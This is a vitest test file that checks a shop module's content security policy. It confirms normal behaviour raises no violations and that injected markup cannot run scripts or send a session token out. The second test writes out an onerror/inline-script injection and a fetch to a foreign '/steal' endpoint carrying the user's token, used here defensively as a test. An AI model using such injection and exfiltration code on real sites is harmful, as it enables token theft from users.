import { afterEach, describe, expect, inject, it } from 'vitest';
import { NAVIGATION_CHANNEL, TestHost } from './support/TestHost';
import { recordOf } from './support/memberRecord';

const SHOP = inject('shopOrigins').prod;
const FOREIGN = `${SHOP}/__control/foreign`;

/** Notes every policy violation of the page, from its first script on. */
const WATCH_VIOLATIONS = `window.__violations = [];
document.addEventListener('securitypolicyviolation', (event) =>
  window.__violations.push(event.violatedDirective + ' ' + event.blockedURI));`;

let host: TestHost | undefined;
afterEach(async () => {
  await host?.close();
  host = undefined;
  await fetch(FOREIGN, { method: 'DELETE' });
});

const violations = (test: TestHost) =>
  test.page.evaluate(() => (Reflect.get(window, '__violations') as unknown[] | undefined) ?? null);

async function signedIn(): Promise<TestHost> {
  host = await TestHost.launch(inject('moduleUrl'), { platform: 'android', initScript: WATCH_VIOLATIONS });
  await host.signIn(recordOf('distributor'));
  await host.call(NAVIGATION_CHANNEL, 'showContainer', { containerId: '0' });
  await host.page
    .getByText(recordOf('distributor').nick_name ?? '')
    .first()
    .waitFor();
  return host;
}

describe('the content security policy', () => {
  it('lets the module do all it does: its scripts, the shop’s requests and images, the pages it opens', async () => {
    const test = await signedIn();
    await test.page.locator('.kv-mine-like__image img').first().waitFor();
    await test.openContainer('c1', 'invited');
    await test.page.getByText('经销商(16)').waitFor();
    await test.page.locator('.kv-invited-item__image').first().waitFor();
    expect(await violations(test)).toEqual([]);
    expect(test.consoleLines.filter((line) => line.includes('Content Security Policy'))).toEqual([]);
  });

  it('keeps injected markup from running a script or sending the token to another host', async () => {
    const test = await signedIn();
    const { origin } = (await (await fetch(FOREIGN)).json()) as { origin: string };
    const token = recordOf('distributor').token ?? '';
    const outcome = await test.page.evaluate(
      async ({ foreign, secret }) => {
        document.body.insertAdjacentHTML('beforeend', `<img src="x" onerror="window.__ran = 'handler'">`);
        const script = document.createElement('script');
        script.textContent = "window.__ran = 'script'";
        document.body.append(script);
        const sent = await fetch(`${foreign}/steal`, { headers: { token: secret } }).then(
          () => 'sent',
          () => 'refused',
        );
        return sent;
      },
      { foreign: origin, secret: token },
    );
    expect(outcome).toBe('refused');
    await expect
      .poll(async () => ((await violations(test)) ?? []).map((line) => String(line).split(' ')[0]).sort())
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem']);
    expect(await test.page.evaluate(() => Reflect.get(window, '__ran') ?? null)).toBeNull();
    const reached = (await (await fetch(FOREIGN)).json()) as { requests: unknown[] };
    expect(reached.requests).toEqual([]);
  });
});
